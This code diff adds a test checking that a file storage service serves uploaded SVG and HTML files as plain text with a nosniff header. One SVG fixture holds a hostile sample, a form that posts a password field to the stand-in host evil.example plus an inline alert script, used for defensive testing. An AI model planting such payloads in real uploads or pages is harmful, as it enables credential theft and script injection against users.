@@ -66,6 +66,27 @@ describe('storage', () => {
     expect((await fetch(viewUrl)).status).toBe(404);
   });
 
+  it.each([
+    {
+      name: 'an SVG with a form',
+      file: 'cover.svg',
+      text: '<svg xmlns="http://www.w3.org/2000/svg"><foreignObject><form action="https://evil.example/"><input name="password"/></form></foreignObject><script>alert(1)</script></svg>',
+    },
+    { name: 'an HTML page', file: 'page.html', text: '<html><body><form></form></body></html>' },
+  ])('shows $name as plain text that the browser must not sniff', async ({ file, text }) => {
+    const { web } = await signedInUser(running.server, 'alice@example.com');
+    const stored = await web.storage.createFile({
+      bucketId: BUCKET,
+      fileId: ID.unique(),
+      file: new File([text], file),
+    });
+    const view = await fetch(web.storage.getFileView({ bucketId: BUCKET, fileId: stored.$id }));
+    expect(view.status).toBe(200);
+    expect(view.headers.get('content-type')).toBe('text/plain');
+    expect(view.headers.get('x-content-type-options')).toBe('nosniff');
+    expect(await view.text()).toBe(text);
+  });
+
   it('gathers a chunked upload of a file over 5 MB', async () => {
     const { web } = await signedInUser(running.server, 'alice@example.com');
     const big = Buffer.concat([Buffer.from('%PDF-1.7\n'), randomBytes(12 * 1024 * 1024)]);
